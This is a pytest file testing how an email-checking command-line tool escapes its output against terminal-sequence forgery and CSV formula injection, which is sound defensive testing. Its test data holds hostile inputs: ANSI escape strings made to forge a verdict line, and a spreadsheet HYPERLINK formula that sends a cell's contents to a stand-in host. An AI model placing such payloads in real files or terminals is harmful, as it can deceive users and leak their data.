"""What the command writes: text a terminal cannot be fooled by, CSV cells a
spreadsheet does not run, and only the results asked for."""

import json
import os

import pytest

from cli_runs import (
    ALSO_VALID,
    FLAG_HEADER,
    MISSING,
    MISSING_REASON,
    NO_AT,
    NO_AT_REASON,
    SILENT,
    SILENT_NAMES,
    SILENT_REASON,
    VALID,
    ZONE,
    flag_cells,
    run_cli,
    run_with_terminal,
)

# A line that, written raw, would erase the verdict above it and forge one of its own.
FORGING_LINE = "not-an-address\r\x1b[2K\x1b[1Anot-an-address: valid\x1b]0;title\x07\x9b2J"


@pytest.fixture
def cli(dns_server):
    responder = dns_server(ZONE, silent_names=SILENT_NAMES)
    return lambda *args, **options: run_cli(responder.port, *args, **options)


def test_text_output_on_a_terminal_shows_control_characters_escaped(dns_server):
    port = dns_server(ZONE).port

    # An argument, since a line of a file ends at the "\r".
    run, shown = run_with_terminal(port, VALID, FORGING_LINE, streams=("stdout",))

    escaped = repr(FORGING_LINE)[1:-1]
    # The terminal ends its lines with "\r\n"; nothing else it acts on gets through.
    assert shown.decode("utf-8").split("\r\n") == [
        f"{VALID}: valid",
        f"{escaped}: invalid: {NO_AT_REASON}",
        "",
    ]
    assert run.returncode == 1


@pytest.mark.parametrize("address", ["tab\there@x.org", "back\\slash@x.org", "bell\x07@x.org"])
def test_text_output_escapes_as_repr_also_when_piped(cli, address):
    run = cli(address)

    assert run.stdout.startswith(repr(address)[1:-1] + ": invalid: ")


FORMULA_CSV = (
    "name,email,note\n"
    '=HYPERLINK("http://x.example/?"&A1),=2+3@with-mx.example.org,+1\n'
    '@SUM(A1),-x@with-mx.example.org,"\tlead"\n'
    f"Plain,{VALID},-5\n"
)


def test_csv_cells_that_a_spreadsheet_would_run_get_a_leading_quote(cli):
    run = cli("--format", "csv", "-f", "-", stdin=FORMULA_CSV)

    assert run.lines == [
        f"name,email,note,valid,reason,{FLAG_HEADER}",
        # The normalised addresses are guarded as every other cell is.
        '"\'=HYPERLINK(""http://x.example/?""&A1)",\'=2+3@with-mx.example.org,\'+1,true,Valid,'
        + flag_cells("'=2+3@with-mx.example.org"),
        "'@SUM(A1),'-x@with-mx.example.org,'\tlead,true,Valid," + flag_cells("'-x@with-mx.example.org"),
        f"Plain,{VALID},'-5,true,Valid,{flag_cells(VALID)}",
    ]


def test_csv_keep_formulas_writes_every_cell_as_it_came(cli):
    run = cli("--format", "csv", "--keep-formulas", "-f", "-", stdin=FORMULA_CSV)

    assert run.lines == [
        f"name,email,note,valid,reason,{FLAG_HEADER}",
        '"=HYPERLINK(""http://x.example/?""&A1)",=2+3@with-mx.example.org,+1,true,Valid,'
        + flag_cells("=2+3@with-mx.example.org"),
        "@SUM(A1),-x@with-mx.example.org,\tlead,true,Valid," + flag_cells("-x@with-mx.example.org"),
        f"Plain,{VALID},-5,true,Valid,{flag_cells(VALID)}",
    ]


@pytest.mark.parametrize(
    "only, expected",
    [
        (["valid"], [f"{VALID}: valid", f"{ALSO_VALID}: valid"]),
        (["invalid"], [f"{MISSING}: invalid: {MISSING_REASON}", f"{NO_AT}: invalid: {NO_AT_REASON}"]),
        (
            ["unknown", "invalid"],
            [
                f"{MISSING}: invalid: {MISSING_REASON}",
                f"{SILENT}: unknown: {SILENT_REASON}",
                f"{NO_AT}: invalid: {NO_AT_REASON}",
            ],
        ),
    ],
    ids=["valid", "invalid", "unknown-and-invalid"],
)
def test_only_prints_the_results_of_the_statuses_asked_for(cli, only, expected):
    options = [option for status in only for option in ("--only", status)]

    run = cli(*options, "--timeout", "1", VALID, MISSING, SILENT, NO_AT, ALSO_VALID)

    assert run.lines == expected
    # The exit status and the summary still count every address.
    assert run.returncode == 1


def test_only_in_csv_keeps_the_header(cli):
    run = cli("--format", "csv", "--only", "invalid", "-f", "-", stdin=f"email\n{VALID}\n{NO_AT}\n")

    assert run.lines == [f"email,valid,reason,{FLAG_HEADER}", f"{NO_AT},false,{NO_AT_REASON},{flag_cells()}"]


# Results written together at most, made small so that one batch is many writes.
SMALL_WRITE = 2


@pytest.mark.parametrize("only", [[], ["--only", "invalid"]], ids=["all", "only-invalid"])
def test_a_batch_written_a_slice_at_a_time_keeps_each_row_with_its_verdict(dns_server, only):
    """A batch of results is written in slices: each row keeps its own cells and verdict,
    in order, whatever the filter leaves out of a slice."""
    port = dns_server(ZONE, silent_names=SILENT_NAMES).port
    addresses = [VALID, MISSING, NO_AT, ALSO_VALID, NO_AT, VALID.upper(), MISSING.upper()]
    rows = "".join(f"{number},{address}\n" for number, address in enumerate(addresses))

    run = run_cli(
        port,
        "--format",
        "csv",
        "--workers",
        "1",
        *only,
        "-f",
        "-",
        stdin="id,email\n" + rows,
        extra_setup=f"\nimport tolvane.cli.run\ntolvane.cli.run.RESULTS_PER_WRITE = {SMALL_WRITE}\n",
    )

    verdicts = {VALID: "true", ALSO_VALID: "true", MISSING: "false", NO_AT: "false"}
    expected = [(str(number), address, verdicts[address.lower()]) for number, address in enumerate(addresses)]
    if only:
        expected = [row for row in expected if row[2] == "false"]
    assert [tuple(line.split(",")[:3]) for line in run.lines[1:]] == expected
    assert run.returncode == 1


def test_the_commands_own_csv_read_back_gives_the_cells_that_were_checked(cli, tmp_path):
    cells = (
        "name,email,note\n"
        "Minus,-jane@with-mx.example.org,=1+2\n"
        'Tab,"\tjane@with-mx.example.org",\'=quoted\n'
        f"Quote,'jane@with-mx.example.org,''+x\n"
        f"Plain,{VALID},@home\n"
    )
    first = cli("--format", "csv", "-f", "-", stdin=cells)
    output = tmp_path / "checked.csv"
    output.write_text(first.stdout, encoding="utf-8")

    again = cli("--format", "csv", "-f", str(output))

    assert again.stdout == first.stdout
    assert [line.split(",")[3] for line in first.lines[1:]] == ["true", "true", "true", "true"]


# Python reads the arguments as ASCII here, the bytes that are not as lone surrogates.
C_LOCALE = {"LC_ALL": "C", "PYTHONUTF8": "0", "PYTHONCOERCECLOCALE": "0"}


@pytest.mark.parametrize("variables", [C_LOCALE, {}], ids=["c-locale", "utf8-locale"])
def test_arguments_are_read_as_utf8_whatever_the_locale(cli, variables):
    address = "jöhn@with-mx.example.org"
    csv_text = f"näme,e-mäil\nJöhn,{address}\n".encode()

    listed = cli(address, variables=variables)
    from_csv = cli("--format", "csv", "--column", "e-mäil", "-f", "-", stdin=csv_text, variables=variables)

    assert (listed.lines, listed.returncode) == ([f"{address}: valid"], 0)
    assert (from_csv.lines, from_csv.stderr) == (
        [f"näme,e-mäil,valid,reason,{FLAG_HEADER}", f"Jöhn,{address},true,Valid,{flag_cells(address)}"],
        "",
    )


HOSTILE = "x@\x1b]0;PWNED\x07\x9b2J\u2028.example"


def test_the_text_summary_escapes_domains_as_the_results_do(cli):
    run = cli("--summary", HOSTILE)

    assert "\x1b" not in run.stderr and "\x9b" not in run.stderr and "\u2028" not in run.stderr
    assert "top domains: \\x1b]0;pwned\\x07\\x9b2j\\u2028.example 1" in run.stderr
    assert run.stdout.startswith("x@\\x1b]0;PWNED\\x07\\x9b2J\\u2028.example: invalid: ")


@pytest.mark.parametrize("where", ["stderr", "file"])
def test_the_json_summary_escapes_as_the_json_results_do(cli, tmp_path, where):
    summary_path = tmp_path / "summary.json"
    bad_byte = "x@b\udcffd.example"
    options = ["--json", "--summary"] if where == "stderr" else ["--summary-json", str(summary_path)]

    run = cli(*options, HOSTILE, os.fsencode(bad_byte))

    text = run.stderr if where == "stderr" else summary_path.read_text(encoding="utf-8")
    assert run.returncode == 1
    assert "\x9b" not in text and "\u2028" not in text
    assert "\\u009b2j\\u2028.example" in text and "b\\udcffd.example" in text
    domains = {top["domain"] for kind in json.loads(text)["kinds"] for top in kind["top_domains"]}
    assert domains == {"\x1b]0;pwned\x07\x9b2j\u2028.example", "b\udcffd.example"}


def test_error_lines_escape_the_file_names_they_give(cli):
    run = cli("-f", "/nowhere/\x1b[2J\x9b.txt")

    assert run.stderr == "python -m tolvane: error: cannot read /nowhere/\\x1b[2J\\x9b.txt: No such file or directory\n"
    assert run.returncode == 2
